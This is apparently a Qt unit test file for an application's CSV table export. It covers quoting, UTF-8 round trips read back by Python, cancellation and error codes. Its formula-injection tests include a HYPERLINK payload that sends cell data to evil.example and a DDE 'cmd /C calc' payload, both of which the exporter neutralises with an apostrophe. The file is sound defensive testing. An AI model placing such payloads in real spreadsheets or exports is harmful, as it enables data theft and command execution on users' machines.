// CSV export of the user's tables: what a spreadsheet (here Python's csv
// module) reads back is what the database holds, awkward text included; a
// cancelled or failed export leaves no file.

#include "support/ErrorCodeOf.h"
#include "support/TestAppFolder.h"
#include "support/TestData.h"

#include "backup/TableExport.h"
#include "core/db/Database.h"
#include "core/errors/RuntimeError.h"
#include "core/values/CsvRecord.h"

#include <QFile>
#include <QJsonArray>
#include <QJsonDocument>
#include <QProcess>
#include <QTemporaryDir>
#include <QtTest>

using namespace gavelry;
using test::errorCodeOf;
using test::fileBytes;
using test::TestAppFolder;

namespace {

// The file as Python's csv module reads it, one list of fields a record.
QList<QStringList> readWithPython(const QString &path)
{
    // Runs python3 on an inline script that prints the file's records as JSON. utf-8-sig drops a
    // leading byte order mark, and newline='' leaves line breaks inside quoted fields to the csv
    // reader. strict=True makes badly quoted input raise, which ends the script with a non-zero
    // exit and no output.
    QProcess python;
    python.start(QStringLiteral("/usr/bin/python3"),
                 {QStringLiteral("-c"),
                  QStringLiteral("import csv, json, sys\n"
                                 "with open(sys.argv[1], encoding='utf-8-sig', newline='') as f:\n"
                                 "    print(json.dumps(list(csv.reader(f, strict=True))))"),
                  path});
    // A timeout or failure only logs Python's error output; the records below are still parsed
    // from whatever it printed, so a broken file shows up as a wrong record count in the caller.
    if (!python.waitForFinished(20000) || python.exitCode() != 0)
        qWarning("python: %s", python.readAllStandardError().constData());
    QList<QStringList> records;
    // Empty or invalid output parses to a document whose array() is empty, so the helper then
    // returns no records rather than failing itself.
    for (const QJsonValue &record : QJsonDocument::fromJson(python.readAllStandardOutput()).array()) {
        QStringList fields;
        for (const QJsonValue &f : record.toArray())
            fields << f.toString();
        records << fields;
    }
    return records;
}

} // namespace

// Three layers are checked: single fields against exact bytes, whole exports read back by Python's
// csv reader, then cancelling and the errors the constructor raises.
class TableExportTest : public QObject
{
    Q_OBJECT

private Q_SLOTS:
    // Each row pairs one Value with the exact bytes of a one-field record. Every record ends in
    // CRLF, and a null is an empty field. A field is quoted only when it holds a comma, a quote or
    // a line break, and its quotes are doubled: say "hi" becomes "say ""hi""" inside outer quotes.
    void fields_data()
    {
        QTest::addColumn<Value>("value");
        QTest::addColumn<QByteArray>("written");
        QTest::newRow("null") << Value::null() << QByteArray("\r\n");
        QTest::newRow("plain text") << Value(QStringLiteral("Lamp")) << QByteArray("Lamp\r\n");
        QTest::newRow("comma") << Value(QStringLiteral("a,b")) << QByteArray("\"a,b\"\r\n");
        QTest::newRow("quotes doubled") << Value(QStringLiteral("say \"hi\"")) << QByteArray("\"say \"\"hi\"\"\"\r\n");
        QTest::newRow("line breaks kept") << Value(QStringLiteral("one\r\ntwo\nthree"))
                                          << QByteArray("\"one\r\ntwo\nthree\"\r\n");
        QTest::newRow("non-ASCII as UTF-8") << Value(QStringLiteral("café 漢")) << QStringLiteral("café 漢\r\n").toUtf8();
        // The amount parsed from "$1,234.50" is written without currency sign, grouping or
        // trailing zero: 1234.5.
        QTest::newRow("money, plain decimal") << Value(*Money::parse(QStringLiteral("$1,234.50")))
                                              << QByteArray("1234.5\r\n");
        QTest::newRow("date, ISO 8601") << Value(QDateTime(QDate(2024, 5, 8), QTime(18, 0, 7)))
                                        << QByteArray("2024-05-08T18:00:07\r\n");
        // A yes/no is written as 1 (true), not as a word.
        QTest::newRow("yes/no") << Value(true) << QByteArray("1\r\n");
        QTest::newRow("integer") << Value(qint64(-42)) << QByteArray("-42\r\n");
        // Text a spreadsheet would run as a formula goes behind an apostrophe;
        // numbers, amounts and dates that start with a sign stay numbers.
        QTest::newRow("formula =") << Value(QStringLiteral("=HYPERLINK(\"http://evil.example/?\"&B2,\"Details\")"))
                                   << QByteArray("\"'=HYPERLINK(\"\"http://evil.example/?\"\"&B2,\"\"Details\"\")\"\r\n");
        // This one gains an apostrophe but stays unquoted: it has no comma, double quote or line
        // break, and its own apostrophes need no escaping.
        QTest::newRow("formula @") << Value(QStringLiteral("@SUM(1+1)*cmd|' /C calc'!A0"))
                                   << QByteArray("'@SUM(1+1)*cmd|' /C calc'!A0\r\n");
        QTest::newRow("formula +") << Value(QStringLiteral("+1+1")) << QByteArray("'+1+1\r\n");
        QTest::newRow("formula -") << Value(QStringLiteral("-2+3")) << QByteArray("'-2+3\r\n");
        // A tab is no line break, so the prefixed field stays unquoted, while the CR in the next
        // row makes the field quoted as well.
        QTest::newRow("leading tab") << Value(QStringLiteral("\t=1+1")) << QByteArray("'\t=1+1\r\n");
        QTest::newRow("leading CR") << Value(QStringLiteral("\r=1+1")) << QByteArray("\"'\r=1+1\"\r\n");
        QTest::newRow("sign inside text") << Value(QStringLiteral("a=b+c-d@e")) << QByteArray("a=b+c-d@e\r\n");
        // Signs on amounts and numbers are left alone; only text gets the apostrophe.
        QTest::newRow("negative money") << Value(*Money::parse(QStringLiteral("-12.50"))) << QByteArray("-12.5\r\n");
        QTest::newRow("negative double") << Value(-0.25) << QByteArray("-0.25\r\n");
        // A text that already starts with an apostrophe before a formula
        // sign gets one more, so it cannot be taken for the formula itself.
        QTest::newRow("apostrophe before =") << Value(QStringLiteral("'=1+1")) << QByteArray("''=1+1\r\n");
        // A run of apostrophes before a formula sign gains one more: two before '-' become three.
        QTest::newRow("apostrophes before -") << Value(QStringLiteral("''-5")) << QByteArray("'''-5\r\n");
        // Apostrophes before ordinary text get nothing, since no formula sign follows them.
        QTest::newRow("apostrophe before text") << Value(QStringLiteral("'tis")) << QByteArray("'tis\r\n");
    }

    // Every text comes back from its field as it was, so an import can
    // undo what the export wrote.
    void textsReadBack_data()
    {
        QTest::addColumn<QString>("text");
        // Each text is also its row's name. The list holds the empty text, lone apostrophes and
        // texts the export leaves alone, so untext must not strip what text never added.
        for (const char *text : {"", "Lamp", "=1+1", "'=1+1", "''=1+1", "'", "''", "'tis", "-", "'-", "@", "\t", "\r=x",
                                 "a=b", "' =x"})
            QTest::newRow(text) << QString::fromUtf8(text);
    }
    void textsReadBack()
    {
        QFETCH(QString, text);
        // text and untext must be exact inverses for every row, e.g. "'=1+1" gains an apostrophe
        // and loses exactly one again.
        QCOMPARE(CsvRecord::untext(CsvRecord::text(text)), text);
    }

    void fields()
    {
        QFETCH(Value, value);
        QFETCH(QByteArray, written);
        // A record of one field, compared byte for byte with the data row.
        QCOMPARE(TableExport::record({TableExport::field(value)}), written);
    }

    // Awkward rows written in small slices come back from a spreadsheet
    // reader exactly, with the header of the table's columns.
    void roundTrip()
    {
        // Row 3 carries every awkward character at once (comma, quotes, a line break, non-ASCII),
        // and row 4 has a null bid.
        TestAppFolder folder;
        auto db = folder.openAsApplication();
        const QString awkward = QStringLiteral("Lamp, \"brass\"\nsecond line — café 漢字");
        // IDs are "00" plus the number, unpadded: row 0 is "000" and row 24 is "0024", as checked
        // below.
        for (int i = 0; i < 25; ++i)
            db->execute(QStringLiteral("INSERT INTO buying ([ID], [Item], [bid], [Close Date], [Alarm Enabled]) "
                                       "VALUES (:id, :item, :bid, :close, :on)"),
                        {{QStringLiteral("id"), Value(QStringLiteral("00%1").arg(i))},
                         {QStringLiteral("item"), i == 3 ? Value(awkward) : Value(QStringLiteral("Item %1").arg(i))},
                         {QStringLiteral("bid"), i == 4 ? Value::null() : Value(*Money::parse(QStringLiteral("12.50")))},
                         {QStringLiteral("close"), Value(QStringLiteral("2024-05-08 18:00:00"))},
                         {QStringLiteral("on"), Value(i % 2 == 0)}});
        QTemporaryDir out;
        const QString path = out.filePath(QStringLiteral("buying.csv"));

        TableExport exporter(db, QStringLiteral("buying"), path);
        QCOMPARE(exporter.rowCount(), 25);
        int slices = 0;
        // writeMore returns true only once all rows are written. For 25 rows in slices of 10, the
        // first two calls return false and the third returns true, hence two slices.
        while (!exporter.writeMore(10))
            ++slices;
        QCOMPARE(slices, 2);
        QCOMPARE(exporter.rowsWritten(), 25);

        // The file starts with a UTF-8 byte order mark, which the Python reader drops.
        QVERIFY(fileBytes(path).startsWith("\xEF\xBB\xBF"));
        const QList<QStringList> records = readWithPython(path);
        // 26 records: the header plus the 25 rows.
        QCOMPARE(records.size(), 26);
        QStringList header;
        for (const Column &c : db->tableColumns(QStringLiteral("buying")))
            header << c.name;
        QCOMPARE(records[0], header);
        // Offsets past the header. A column missing from the header gives index -1, for which
        // value() returns an empty string, so the comparison fails instead of crashing.
        const auto cell = [&](int row, const char *column) {
            return records[row + 1].value(int(header.indexOf(QLatin1String(column))));
        };
        QCOMPARE(cell(3, "Item"), awkward);
        QCOMPARE(cell(0, "ID"), QStringLiteral("000"));
        QCOMPARE(cell(0, "bid"), QStringLiteral("12.5"));
        // The null bid comes back as an empty field.
        QCOMPARE(cell(4, "bid"), QString());
        // The stored space between date and time is written as 'T'.
        QCOMPARE(cell(0, "Close Date"), QStringLiteral("2024-05-08T18:00:00"));
        QCOMPARE(cell(24, "ID"), QStringLiteral("0024"));
    }

    // What a spreadsheet reads back from awkward cells of other people's
    // texts: the formulas with an apostrophe before them, everything else as
    // stored, negative amounts and quantities as numbers.
    void formulasNeutralised()
    {
        TestAppFolder folder;
        auto db = folder.openAsApplication();
        const QString hyperlink = QStringLiteral("=HYPERLINK(\"http://evil.example/?\"&B2,\"Details\")");
        const QString command = QStringLiteral("@SUM(1+1)*cmd|' /C calc'!A0");
        // The ID is inserted as quoted text, so its leading '-' is prefixed. Shipping Cost and
        // Quantity are numbers and keep their signs, and the '+' inside the email is not leading,
        // so the email stays as stored.
        db->execute(QStringLiteral("INSERT INTO selling ([ID], [Item], [Buyer Name], [Remarks], [Buyer Email], "
                                   "[Shipping Cost], [Quantity], [Close Date]) "
                                   "VALUES ('-7', '+1+1', :buyer, :remarks, :email, -2.5, -3, '2024-05-08 18:00:00')"),
                    {{QStringLiteral("buyer"), Value(hyperlink)},
                     {QStringLiteral("remarks"), Value(command)},
                     {QStringLiteral("email"), Value(QStringLiteral("ann+bids@example.com"))}});
        QTemporaryDir out;
        const QString path = out.filePath(QStringLiteral("selling.csv"));
        TableExport exporter(db, QStringLiteral("selling"), path);
        // One row fits in the first slice, so the first call already finishes.
        QVERIFY(exporter.writeMore(10));
        const QList<QStringList> records = readWithPython(path);
        QCOMPARE(records.size(), 2);
        const auto cell = [&](const char *column) {
            return records[1].value(int(records[0].indexOf(QLatin1String(column))));
        };
        QCOMPARE(cell("ID"), QStringLiteral("'-7"));
        QCOMPARE(cell("Item"), QStringLiteral("'+1+1"));
        QCOMPARE(cell("Buyer Name"), u'\'' + hyperlink);
        QCOMPARE(cell("Remarks"), u'\'' + command);
        QCOMPARE(cell("Buyer Email"), QStringLiteral("ann+bids@example.com"));
        QCOMPARE(cell("Shipping Cost"), QStringLiteral("-2.5"));
        QCOMPARE(cell("Quantity"), QStringLiteral("-3"));
        QCOMPARE(cell("Close Date"), QStringLiteral("2024-05-08T18:00:00"));
    }

    // A time at a turn of daylight saving time is written as stored, also
    // one in the hour that the local clock skips.
    void daylightSavingTurns_data() { test::addDaylightSavingRows(); }
    void daylightSavingTurns()
    {
        QFETCH(QByteArray, zone);
        QFETCH(QString, stored);
        // The local zone is set for this test's scope. The expected field is the stored text with
        // only its separator changed, so no local-time conversion may touch it.
        const test::LocalTimeZone local(zone);
        TestAppFolder folder;
        auto db = folder.openAsApplication();
        db->execute(QStringLiteral("INSERT INTO buying ([ID], [Close Date]) VALUES ('1', :close)"),
                    {{QStringLiteral("close"), Value(stored)}});
        QTemporaryDir out;
        const QString path = out.filePath(QStringLiteral("buying.csv"));
        TableExport exporter(db, QStringLiteral("buying"), path);
        QVERIFY(exporter.writeMore(10));
        const QList<QStringList> records = readWithPython(path);
        QCOMPARE(records.size(), 2);
        // The copy is needed because replace changes the string in place.
        QCOMPARE(records[1].value(int(records[0].indexOf(QStringLiteral("Close Date")))),
                 QString(stored).replace(u' ', u'T'));
    }

    // Cancel half-way: no file, and an older export of the same name stays
    // as it was; a folder that cannot be written is 75.
    void cancelAndFailure()
    {
        TestAppFolder folder;
        auto db = folder.openAsApplication();
        // 30 rows exceed one slice of 10, so writeMore reports unfinished work before cancel.
        for (int i = 0; i < 30; ++i)
            db->execute(QStringLiteral("INSERT INTO Contacts ([Name]) VALUES ('c%1')").arg(i));
        QTemporaryDir out;
        const QString fresh = out.filePath(QStringLiteral("new.csv"));
        const QString older = out.filePath(QStringLiteral("old.csv"));
        {
            QFile file(older);
            QVERIFY(file.open(QIODevice::WriteOnly));
            file.write("older export\r\n");
        }
        // The same cancelled export is run on a new name and on the name of an existing file.
        for (const QString &path : {fresh, older}) {
            TableExport exporter(db, QStringLiteral("Contacts"), path);
            QVERIFY(!exporter.writeMore(10));
            exporter.cancel();
        }
        QVERIFY(!QFile::exists(fresh));
        QCOMPARE(fileBytes(older), QByteArray("older export\r\n"));
        // Only the older file remains, so a cancelled export leaves no partial or other file in
        // the folder.
        QCOMPARE(QDir(out.path()).entryList(QDir::Files), QStringList{QStringLiteral("old.csv")});

        // Both errors are raised by the constructor, before any slice is written: a path that
        // cannot be created, then a table the database does not have.
        QCOMPARE(errorCodeOf([&] { TableExport(db, QStringLiteral("Contacts"), QStringLiteral("/proc/no/x.csv")); }),
                 ErrorCode::PathFileAccess);
        QCOMPARE(errorCodeOf([&] { TableExport(db, QStringLiteral("userinfo"), out.filePath(QStringLiteral("u.csv"))); }),
                 ErrorCode::TableNotFound);
    }
};

// Creates the application object and runs each private slot in turn. The moc include is needed
// because a Q_OBJECT class is declared in this .cpp.
QTEST_MAIN(TableExportTest)
#include "tst_tableexport.moc"
